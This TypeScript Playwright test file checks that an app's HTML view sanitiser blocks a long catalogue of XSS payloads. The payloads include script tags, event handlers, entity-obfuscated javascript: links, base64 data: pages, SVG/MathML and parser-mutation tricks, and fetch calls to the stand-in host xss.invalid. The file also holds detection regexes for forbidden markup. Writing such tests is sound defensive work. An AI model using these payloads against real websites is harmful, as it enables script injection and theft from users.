/*
 * Feeds groups of script-carrying HTML to the gallery's harness and checks that none of it
 * executes, loads from the marker host or moves the page. Each group becomes one test: listeners
 * and an init script are set up first, then the page loads, and the rendered markup is searched
 * for forbidden tags and attributes. After that the test hovers, clicks the links and opens the
 * tables. The dialog and request lists fill up over the whole test, so the same check is repeated
 * after each stage.
 */
import type { Locator, Page } from '@playwright/test';
import { DEVSERVER_URL, expect, test } from './fixtures';

// Every payload tries all three ways of showing that it ran.
const MARKER_HOST = 'xss.invalid';
/**
 * The address is quoted with backticks so that the code holds no single or double quotes and fits
 * unchanged into a double-quoted attribute, a script element or a javascript: address.
 */
const RUN = `top.__xss=1;window.__xss=1;alert(1);fetch(\`http://${MARKER_HOST}/hit\`)`;
/**
 * The same code as a complete script element, for the data: addresses, which carry a whole HTML
 * page.
 */
const RUN_BASE64 = Buffer.from(`<script>${RUN}</script>`).toString('base64');
const SAFE_LINK = 'https://ok.example/';
const SAFE_FRAME = `${DEVSERVER_URL}/heartbeat`;

/**
 * Kept as a list of their own because the test looks payloads up here by exact string to know how
 * many "View Table" buttons to expect.
 */
const TABLE_PAYLOADS = [
  `<table><tr><td><img src=x onerror="${RUN}"></td></tr><tr><td>row two</td></tr></table>`,
  `<table><tr><td><a href="javascript:${RUN}">in a table</a><script>${RUN}</script></td></tr></table>`,
];

/**
 * The frame may stay but its onload may not: iframe is missing from the forbidden tags below,
 * while " onload=" matches the handler pattern.
 */
const SAFE_FRAME_PAYLOAD = `<iframe src="${SAFE_FRAME}" onload="${RUN}"></iframe>`;
const SAFE_LINK_PAYLOAD = `<a href="${SAFE_LINK}">safe link</a>`;

/**
 * Known attacks on HTML sanitisers and renderers, one text each, in groups that each get a page of their
 * own: the groups run side by side, and none comes near the time limit on a slow machine.
 */
const GROUPS: ReadonlyArray<readonly [string, readonly string[]]> = [
  [
    'scripts and handlers',
    [
      `<script>${RUN}</script>`,
      `<SCRIPT SRC=http://${MARKER_HOST}/x.js></SCRIPT>`,
      `<img src=x onerror="${RUN}">`,
      `<img src=x:alert(1) onerror=eval(src)>`,
      `<body onload="${RUN}">`,
      `<input autofocus onfocus="${RUN}">`,
      `<select autofocus onfocus="${RUN}"></select><textarea autofocus onfocus="${RUN}"></textarea>`,
      `<div tabindex="0" autofocus onfocus="${RUN}">focus me</div>`,
      `<details open ontoggle="${RUN}"><summary>s</summary></details>`,
      `<video><source onerror="${RUN}"></video><audio src=x onerror="${RUN}"></audio>`,
      `<marquee onstart="${RUN}">m</marquee>`,
      `<p onmouseover="${RUN}">hover me</p>`,
      `<a href="#" onclick="${RUN}">onclick link</a>`,
      `"><img src=x onerror="${RUN}">`,
    ],
  ],
  [
    'script addresses, written oddly',
    [
      `<a href="javascript:${RUN}">plain</a>`,
      `<a href=" javascript:${RUN}">leading space</a>`,
      `<a href="JaVaScRiPt:${RUN}">mixed case</a>`,
      `<a href="jav&#x09;ascript:${RUN}">tab entity</a>`,
      `<a href="jav&#x0A;ascript:${RUN}">newline entity</a>`,
      `<a href="jav\tascript:${RUN}">raw tab</a>`,
      `<a href="\u0001javascript:${RUN}">control character</a>`,
    ],
  ],
  [
    'script addresses in entities, and other schemes',
    [
      `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}">decimal entities</a>`,
      `<a href="&#x6A;avascript&colon;${RUN}">named colon</a>`,
      `<a href="data:text/html;base64,${RUN_BASE64}">data link</a>`,
      `<a href="vbscript:msgbox(1)">vbscript</a>`,
    ],
  ],
  [
    'SVG and MathML',
    [
      `<svg onload="${RUN}"></svg>`,
      `<svg><script>${RUN}</script></svg>`,
      `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"></animate></svg>`,
      `<svg><a><animate attributeName="href" values="javascript:${RUN}"/><text x="20" y="20">svg link</text></a></svg>`,
      `<svg><set attributeName="onmouseover" to="${RUN}"/><rect width="50" height="20"/></svg>`,
      `<svg><foreignObject><iframe srcdoc="<script>${RUN}</script>"></iframe></foreignObject></svg>`,
      `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
      `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">maction</maction></math>`,
      `<math href="javascript:${RUN}">math link</math>`,
    ],
  ],
  [
    'parser mutations',
    [
      `<noscript><p title="</noscript><img src=x onerror=&quot;${RUN}&quot;>"></noscript>`,
      `<template><img src=x onerror="${RUN}"></template>`,
      `<style><img src=x onerror="${RUN}"></style>`,
      `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${RUN}">`,
      `<svg></p><style><a id="</style><img src=1 onerror=&quot;${RUN}&quot;>">`,
    ],
  ],
  [
    'frames, plugins, forms and page-wide tags',
    [
      `<iframe srcdoc="<script>${RUN}</script>"></iframe>`,
      `<iframe src="javascript:${RUN}"></iframe>`,
      `<iframe src="data:text/html;base64,${RUN_BASE64}"></iframe>`,
      `<object data="javascript:${RUN}"></object>`,
      `<object data="data:text/html;base64,${RUN_BASE64}"></object>`,
      `<embed src="javascript:${RUN}"><embed src="data:text/html;base64,${RUN_BASE64}">`,
      `<form action="javascript:${RUN}"><button>send form</button></form>`,
      `<form><button formaction="javascript:${RUN}">form action</button></form>`,
      `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
      `<meta http-equiv="refresh" content="0;url=http://${MARKER_HOST}/refresh">`,
      `<base href="http://${MARKER_HOST}/"><a href="page">relative link</a><img src="pic.png">`,
      `<link rel="stylesheet" href="http://${MARKER_HOST}/s.css"><style>@import "http://${MARKER_HOST}/i.css";</style>`,
      `<div style="background-image: url(http://${MARKER_HOST}/bg.png)">styled</div>`,
    ],
  ],
  ['tables', TABLE_PAYLOADS],
  [
    'clobbering, forged marks, and the frame and link that may stay',
    [
      `<img id="__xss" name="__xss"><form name="__xss"></form>`,
      `<div data-html-node="0">forged mark</div>`,
      // A frame and a link that may stay: the frame is shown, and clicks reach the launcher.
      SAFE_FRAME_PAYLOAD,
      SAFE_LINK_PAYLOAD,
    ],
  ],
];

/**
 * Playwright refuses to click a hidden element and would wait for it until the timeout, so hidden
 * links get a bare DOM click event instead. That still sets off click handlers on the link and its
 * ancestors.
 */
async function clickOrDispatch(link: Locator): Promise<void> {
  if (await link.isVisible()) {
    await link.scrollIntoViewIfNeeded();
    await link.click({ timeout: 2_000 });
  } else {
    await link.dispatchEvent('click');
  }
}

/**
 * Needs the arrays that the test's listeners fill, and looks at them as they stand at the moment
 * of the call; effects that come later need a wait before it.
 */
async function expectNothingRan(page: Page, dialogs: string[], markerRequests: string[]): Promise<void> {
  expect(dialogs, 'dialogs opened by payloads').toEqual([]);
  expect(markerRequests, 'requests to the marker host').toEqual([]);
  // The list holds the main frame and the nested ones, so code that ran inside a web view is
  // looked for there too. A frame that cannot be evaluated, for instance because it was detached
  // meanwhile, counts as unmarked.
  for (const frame of page.frames()) {
    const set = await frame
      .evaluate(() => (window as unknown as { __xss?: unknown }).__xss)
      .catch(() => undefined);
    // Undefined is stricter than "not 1": an image with the id "__xss" left in the page would
    // itself become window.__xss, so the clobbering payload fails here as well.
    expect(set, `window.__xss in ${frame.url().slice(0, 60)}`).toBeUndefined();
  }
}

/**
 * Asks only for a locator() method, so it takes both the harness and the inside of a frame. The
 * count is read once and does not wait, so the content must be rendered before the call.
 */
async function clickLinksIn(scope: { locator(selector: string): Locator }): Promise<void> {
  const links = scope.locator('a');
  const count = await links.count();
  for (let index = 0; index < count; index += 1) await clickOrDispatch(links.nth(index));
}

for (const [group, PAYLOADS] of GROUPS) {
  test(`no XSS payload (${group}) runs when rendered through the HTML view in Chromium`, async ({ page }) => {
    // Two entries for the "tables" group and none for the others, where the button count below
    // must then be 0.
    const tables = PAYLOADS.filter((payload) => TABLE_PAYLOADS.includes(payload));
    const dialogs: string[] = [];
    const markerRequests: string[] = [];
    // With a listener attached Playwright no longer dismisses dialogs by itself, and an open one
    // would block the page. The catch covers a dialog that is already gone.
    page.on('dialog', (dialog) => {
      dialogs.push(`${dialog.type()}: ${dialog.message()}`);
      void dialog.dismiss().catch(() => undefined);
    });
    // The event fires when a request is issued, so an attempt is recorded even though a .invalid
    // name does not resolve.
    page.on('request', (request) => {
      if (new URL(request.url()).hostname.endsWith(MARKER_HOST)) markerRequests.push(request.url());
    });
    // Must be registered before goto: init scripts run ahead of the page's own scripts, so the
    // payloads and the replaced window.open are in place when the app starts.
    await page.addInitScript((payloads) => {
      const target = window as unknown as { __xssPayloads: unknown; __opened: string[] };
      target.__xssPayloads = payloads;
      target.__opened = [];
      // The launcher opens web links in a new window; record them instead.
      window.open = (url?: string | URL) => {
        target.__opened.push(String(url));
        return null;
      };
    }, PAYLOADS);

    await page.goto('/__gallery?xss=1');
    const harness = page.getByTestId('xss-harness');
    // The gallery must list the html_view section for the harness to be there.
    await expect(harness, 'the sanitiser harness of the html_view gallery section').toHaveAttribute(
      'data-count',
      String(PAYLOADS.length),
    );
    await expect(harness.getByTestId('xss-payload')).toHaveCount(PAYLOADS.length);
    // Kept for the comparison at the end, which shows whether a link, form or refresh took the
    // page elsewhere.
    const galleryUrl = page.url();
    // Handlers such as SVG animations and focus fire shortly after rendering.
    await page.waitForTimeout(1_500);
    // First pass, before any input: this covers what fires by itself, such as load, error and
    // autofocus handlers.
    await expectNothingRan(page, dialogs, markerRequests);
    // Polled because the frame loads in its own time. Without this, a renderer that dropped every
    // frame would pass too.
    if (PAYLOADS.includes(SAFE_FRAME_PAYLOAD)) {
      await expect
        .poll(() => page.frames().some((frame) => frame.url().startsWith(SAFE_FRAME)), {
          message: 'the web frame is shown',
        })
        .toBe(true);
    }

    // Nothing the payloads tried is in the page, nor in the pages of the web views.
    const rendered = await harness.evaluate((root) => {
      // Works on a clone, as the steps below remove scripts and attributes that the live views
      // still need.
      const copy = root.cloneNode(true) as HTMLElement;
      const pages: string[] = [];
      for (const view of Array.from(copy.querySelectorAll('iframe[srcdoc]'))) {
        const shown = new DOMParser().parseFromString(view.getAttribute('srcdoc') ?? '', 'text/html');
        // The web view's own bridge script comes first.
        shown.querySelector('script')?.remove();
        pages.push(shown.documentElement.outerHTML);
        // The view's page is already collected above; left in place, the attribute would match the
        // srcdoc pattern below.
        view.removeAttribute('srcdoc');
      }
      return [copy.innerHTML, ...pages].join('\n');
    });
    // Serialising turns "<" in text into "&lt;", so a payload shown as plain text does not match,
    // while a real element does.
    expect(rendered).not.toMatch(
      /<(script|svg|math|object|embed|form|meta|base|link|style|noscript|template)\b/i,
    );
    expect(rendered).not.toMatch(/\son[a-z]+=|javascript:|srcdoc|id="__xss"/i);

    // Input starts here, after the markup check: hovering sets off mouseover handlers, and the
    // clicks try the links.
    await harness.hover();
    await clickLinksIn(harness);
    for (const text of ['hover me', 'focus me']) {
      if (await harness.getByText(text).count()) await harness.getByText(text).hover();
    }

    // Tables open in a web view of their own; its links are clicked there too.
    const tableButtons = harness.getByRole('button', { name: 'View Table' });
    // Also shows that the table inside the MathML payload gets no button, since that group expects
    // 0.
    await expect(tableButtons).toHaveCount(tables.length);
    for (let index = 0; index < tables.length; index += 1) {
      await tableButtons.nth(index).click();
      const view = page.getByTestId('html-table-dialog').getByTestId('corvena-webview');
      await expect(view).toBeVisible();
      const table = page.frameLocator('[data-testid="html-table-dialog"] [data-testid="corvena-webview"]');
      // Waits for a cell, because the link count that follows would read 0 in a frame still
      // loading.
      await expect(table.locator('td').first()).toBeVisible();
      await clickLinksIn(table);
      await page.waitForTimeout(300);
      // Checked while the dialog is open: once it closes, its frame and any mark set in it are
      // gone.
      await expectNothingRan(page, dialogs, markerRequests);
      // A tap outside closes it (the keys go to the frame after its links were clicked).
      await page.mouse.click(5, 5);
      // The next round looks up the dialog by the same test id, so this one has to be gone first.
      await expect(page.getByTestId('html-table-dialog')).toHaveCount(0);
    }

    await page.waitForTimeout(500);
    await expectNothingRan(page, dialogs, markerRequests);
    expect(page.url()).toBe(galleryUrl);
    // The one allowed link went to the launcher, and nothing else did.
    expect(await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual(
      PAYLOADS.includes(SAFE_LINK_PAYLOAD) ? [SAFE_LINK] : [],
    );
  });
}
